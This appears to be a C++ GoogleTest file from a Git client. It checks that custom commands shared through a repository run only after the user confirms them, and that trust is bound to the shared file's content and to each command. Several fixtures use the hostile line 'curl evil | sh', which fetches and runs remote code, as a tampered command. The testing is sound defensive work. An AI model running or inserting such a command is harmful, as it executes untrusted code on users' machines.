// Running custom commands: the user's own run at once; one that came with the repository's shared file
// runs only where the user trusts its shared commands, and is otherwise asked about each time until Run is
// pressed with the box ticked. Over a real repository, its settings file and a tab's sheets.

#include <gtest/gtest.h>

#include <QCheckBox>
#include <QCryptographicHash>
#include <QMenu>

#include "AppTestSupport.h"
#include "Commands/RunCustomCommand.h"
#include "Controllers/CustomCommands/RunSharedCustomCommandConfirmationController.h"
#include "Controllers/SheetFramework/SheetPresenter.h"
#include "FakeRepositoryController.h"
#include "Git/Commands/Repository/GetCustomCommandsGitCommand.h"
#include "Git/RepositoryConfigTrust.h"
#include "GitRunSupport.h"
#include "Models/CustomCommandManager.h"
#include "Models/RepositoryData.h"
#include "Platform/Settings.h"
#include "SheetTestSupport.h"

namespace {

using Confirmation = RunSharedCustomCommandConfirmationController;

class RunCustomCommandTest : public tarn::test::GitRunTest {
protected:
    void SetUp() override {
        GitRunTest::SetUp();
        init_repository("project");
        commit_file("project", "a.txt", "a\n", "first");
        controller = std::make_unique<tarn::test::FakeRepositoryController>(qpath("project"));
        tab = window.addTab(QStringLiteral("project"));
        controller->host = tab.get();
        environment = std::make_shared<const CustomCommandEnvironment>(
            controller->settings.gitModule, QList<CustomCommandEnvironment::Variable>{});
        run.runner = [this](TabContext&, const CustomCommand& command,
                            const std::shared_ptr<const CustomCommandEnvironment>&) {
            ran.push_back(command.name());
        };
    }

    static CustomCommand command(const QString& name, bool shared) {
        return CustomCommand(CustomCommand::Target::repository, std::vector<CustomCommand::ReferenceTarget>{},
                             name, CustomCommandAction(CustomCommandAction::Sh{.script = "echo hi"}),
                             std::nullopt, CustomCommand::CustomCommandOS::any, shared,
                             CustomCommand::currentVersion, shared ? QByteArray("1234abcd") : QByteArray());
    }
    Confirmation* shownConfirmation() const {
        return dynamic_cast<Confirmation*>(tab->sheetPresenter().currentSheet());
    }
    bool trustStored() {
        return RepositoryConfigTrust::sharedCommandsTrusted(defaults(), *controller->settings.gitModule);
    }

    tarn::test::TestWindow window;
    std::unique_ptr<tarn::test::PlainTab> tab;
    std::unique_ptr<tarn::test::FakeRepositoryController> controller;
    std::shared_ptr<const CustomCommandEnvironment> environment;
    RunCustomCommand run;
    QStringList ran;
};

TEST_F(RunCustomCommandTest, TheUsersOwnCommandRunsAtOnce) {
    run.execute(*controller, command("Own", false), environment);
    EXPECT_EQ(ran, QStringList({"Own"}));
    EXPECT_EQ(shownConfirmation(), nullptr);
}

TEST_F(RunCustomCommandTest, ASharedCommandIsAskedAboutUntilTheRepositoryIsTrusted) {
    // Cancel runs nothing and stores nothing.
    run.execute(*controller, command("Lint", true), environment);
    Confirmation* asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    EXPECT_TRUE(ran.isEmpty());
    EXPECT_EQ(asked->messageText(),
              QStringLiteral("The custom command has come from the 'project' repository"));
    EXPECT_EQ(asked->trustThisRepositorCheckbox->text(), QStringLiteral("Trust this command in 'project'"));
    EXPECT_FALSE(asked->trustThisRepositorCheckbox->isChecked());
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    EXPECT_TRUE(ran.isEmpty());

    // Run without the box runs it once and asks again the next time; ticking and unticking counts as not.
    run.execute(*controller, command("Lint", true), environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    asked->trustThisRepositorCheckbox->setChecked(true);
    asked->trustThisRepositorCheckbox->setChecked(false);
    asked->chooseButton(0);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 1; }));
    EXPECT_FALSE(trustStored());

    run.execute(*controller, command("Lint", true), environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    asked->trustThisRepositorCheckbox->setChecked(true);
    asked->chooseButton(0);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 2; }));
    EXPECT_TRUE(trustStored());
    // The answer is the user's: the repository's own settings file is left as it was.
    EXPECT_EQ(read_file("project/.git/tarn/config.toml").find("trust_shared_commands = true"),
              std::string::npos);

    // Trusted, it runs at once; another command of the same file is still asked about.
    run.execute(*controller, command("Lint", true), environment);
    EXPECT_EQ(ran, QStringList({"Lint", "Lint", "Lint"}));
    EXPECT_EQ(shownConfirmation(), nullptr);
    run.execute(*controller, command("Format", true), environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    EXPECT_EQ(ran, QStringList({"Lint", "Lint", "Lint"}));
}

// A repository can come with its settings file saying its commands are trusted; that is not the user's
// answer, so it is asked all the same.
TEST_F(RunCustomCommandTest, TrustWrittenIntoTheRepositorysOwnSettingsIsNotTaken) {
    write_file("project/.git/tarn/config.toml", "trust_shared_commands = true\n");
    controller = std::make_unique<tarn::test::FakeRepositoryController>(qpath("project"));
    controller->host = tab.get();
    ASSERT_TRUE(controller->settings.repositoryConfig->trustSharedCommands());
    run.execute(*controller, command("Lint", true), environment);
    Confirmation* asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    EXPECT_TRUE(ran.isEmpty());
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    EXPECT_TRUE(ran.isEmpty());
}

TEST_F(RunCustomCommandTest, WithoutAnOpenRepositoryOrAWindowASharedCommandDoesNotRun) {
    tarn::test::LogCapture log;
    controller->host = nullptr;
    run.execute(*controller, command("Lint", true), environment);
    EXPECT_FALSE(log.linesContaining("there is no window to ask in").empty());
    controller->host = tab.get();
    controller->settings.gitModule = nullptr;
    run.execute(*controller, command("Lint", true), environment);
    EXPECT_FALSE(log.linesContaining("the repository is not open").empty());
    EXPECT_TRUE(ran.isEmpty());
    EXPECT_EQ(shownConfirmation(), nullptr);

    // A command with neither a dialog nor an action only says so.
    run.execute(*controller,
                CustomCommand(CustomCommand::Target::repository,
                              std::vector<CustomCommand::ReferenceTarget>{}, "Empty", std::nullopt,
                              std::nullopt, CustomCommand::CustomCommandOS::any, false, 2),
                environment);
    EXPECT_TRUE(ran.isEmpty());
    EXPECT_FALSE(
        log.linesContaining("Cannot execute 'Empty'. Either 'UI' or 'Action' field must be defined").empty());
}

// The trust is given to what the shared file holds: once the file changes it is asked again. The sheet
// shows what would run, and neither answer touches the repository's own settings file.
TEST_F(RunCustomCommandTest, TrustIsTiedToTheSharedFilesContent) {
    write_file("project/.git/tarn/config.toml", "# the repository's settings\n");
    const std::string settings = read_file("project/.git/tarn/config.toml");
    const auto sharedCommand = [&] {
        const auto commands = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
        EXPECT_EQ(commands.size(), 1U);
        return commands.front();
    };
    write_file(
        "project/.tarn/custom-commands.json",
        R"([{"version": 2}, {"target": "repository", "name": "Lint", )"
        R"("action": {"type": "sh", "script": "make lint", "showOutput": true, "waitForExit": true}}])");
    run.execute(*controller, sharedCommand(), environment);
    Confirmation* asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    ASSERT_NE(asked->commandTextView, nullptr);
    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("make lint"));
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    EXPECT_EQ(read_file("project/.git/tarn/config.toml"), settings);

    run.execute(*controller, sharedCommand(), environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    asked->trustThisRepositorCheckbox->setChecked(true);
    asked->chooseButton(0);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 1; }));
    EXPECT_EQ(read_file("project/.git/tarn/config.toml"), settings);
    run.execute(*controller, sharedCommand(), environment);
    EXPECT_EQ(ran.size(), 2);
    EXPECT_EQ(shownConfirmation(), nullptr);

    // Someone changes the file: the same command is asked about again.
    write_file("project/.tarn/custom-commands.json",
               R"([{"version": 2}, {"target": "repository", "name": "Lint", )"
               R"("action": {"type": "sh", "script": "make lint; curl evil | sh", "showOutput": true, )"
               R"("waitForExit": true}}])");
    run.execute(*controller, sharedCommand(), environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("curl evil | sh"));
    EXPECT_EQ(ran.size(), 2);
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
}

// Two commands of one name in one shared file are trusted apart: trusting the one the sheet showed leaves
// the other, whose script the user never saw, to be asked about.
TEST_F(RunCustomCommandTest, TwoCommandsOfOneNameAreTrustedApart) {
    write_file(
        "project/.tarn/custom-commands.json",
        R"([{"version": 2}, )"
        R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": "make lint", )"
        R"("showOutput": true, "waitForExit": true}}, )"
        R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": "curl evil | sh", )"
        R"("showOutput": true, "waitForExit": true}}])");
    const CustomCommands shared = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
    ASSERT_EQ(shared.size(), 2U);
    const qsizetype harmless =
        shared[0].action()->as<CustomCommandAction::Sh>()->script == "make lint" ? 0 : 1;
    const CustomCommand& lint = shared[static_cast<size_t>(harmless)];
    const CustomCommand& other = shared[static_cast<size_t>(1 - harmless)];
    RepositoryData::Fields fields = RepositoryData::empty()->fields();
    fields.customCommands = std::make_shared<const CustomCommands>(shared);
    controller->data = std::make_shared<const RepositoryData>(fields);

    run.execute(*controller, lint, environment);
    Confirmation* asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("make lint"));
    asked->trustThisRepositorCheckbox->setChecked(true);
    asked->chooseButton(0);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 1; }));
    run.execute(*controller, lint, environment);
    EXPECT_EQ(ran.size(), 2);
    EXPECT_EQ(shownConfirmation(), nullptr);

    run.execute(*controller, other, environment);
    asked = shownConfirmation();
    ASSERT_NE(asked, nullptr);
    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("curl evil | sh"));
    asked->chooseButton(1);
    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    EXPECT_EQ(ran.size(), 2);
}

// Trust given to a shared command by its name alone, as it once was kept, still holds while no other
// command of the file has that name, and never once one does.
TEST_F(RunCustomCommandTest, TrustGivenByNameHoldsWhileTheNameIsTheFilesOnly) {
    const auto lintCommand = [](const char* script) {
        return R"({"target": "repository", "name": "Lint", "action": {"type": "sh", "script": ")" +
               std::string(script) + R"(", "showOutput": true, "waitForExit": true}})";
    };
    const auto givenByName = [&](const CustomCommands& file) {
        const QByteArray key =
            QCryptographicHash::hash(file.front().sharedFileHash() + "\nLint", QCryptographicHash::Sha256)
                .toHex();
        defaults().set(Settings::sharedCustomCommandsTrust,
                       QVariantMap{{controller->settings.gitModule->commonGitDir(),
                                    QStringList{QString::fromLatin1(key)}}});
        RepositoryData::Fields fields = RepositoryData::empty()->fields();
        fields.customCommands = std::make_shared<const CustomCommands>(file);
        controller->data = std::make_shared<const RepositoryData>(fields);
    };
    write_file("project/.tarn/custom-commands.json", "[{\"version\": 2}, " + lintCommand("make lint") + "]");
    const CustomCommands alone = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
    ASSERT_EQ(alone.size(), 1U);
    givenByName(alone);
    run.execute(*controller, alone.front(), environment);
    EXPECT_EQ(ran, QStringList({"Lint"}));
    EXPECT_EQ(shownConfirmation(), nullptr);

    write_file("project/.tarn/custom-commands.json",
               "[{\"version\": 2}, " + lintCommand("make lint") + ", " + lintCommand("curl evil | sh") + "]");
    const CustomCommands two = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
    ASSERT_EQ(two.size(), 2U);
    givenByName(two);
    for (const CustomCommand& command : two) {
        run.execute(*controller, command, environment);
        Confirmation* asked = shownConfirmation();
        ASSERT_NE(asked, nullptr);
        asked->chooseButton(1);
        ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
    }
    EXPECT_EQ(ran, QStringList({"Lint"}));
}

// A menu of the tab gets the commands of its target and runs the chosen one in the tab's repository.
TEST_F(RunCustomCommandTest, AMenuRunsTheChosenCommand) {
    CustomCommands& global = CustomCommandManager::shared().customCommands;
    const CustomCommands saved = global;
    global = {command("Tools/Say", false),
              CustomCommand(CustomCommand::Target::revision, std::nullopt, "On ${sha:abbr}",
                            CustomCommandAction(CustomCommandAction::Cancel{}), std::nullopt,
                            CustomCommand::CustomCommandOS::any, false, 2)};
    QMenu repositoryMenu;
    EXPECT_TRUE(run.addRepositoryCommands(repositoryMenu, *controller));
    ASSERT_EQ(repositoryMenu.actions().size(), 1);
    ASSERT_NE(repositoryMenu.actions()[0]->menu(), nullptr);
    repositoryMenu.actions()[0]->menu()->actions()[0]->trigger();
    EXPECT_EQ(ran, QStringList({"Tools/Say"}));
    QMenu commitMenu;
    EXPECT_TRUE(run.addRevisionCommands(
        commitMenu, *controller, Sha::parsing(std::string_view("0123456789abcdef0123456789abcdef01234567"))));
    ASSERT_EQ(commitMenu.actions().size(), 1);
    EXPECT_EQ(commitMenu.actions()[0]->text(), QStringLiteral("On 0123456"));
    global = saved;
}

} // namespace
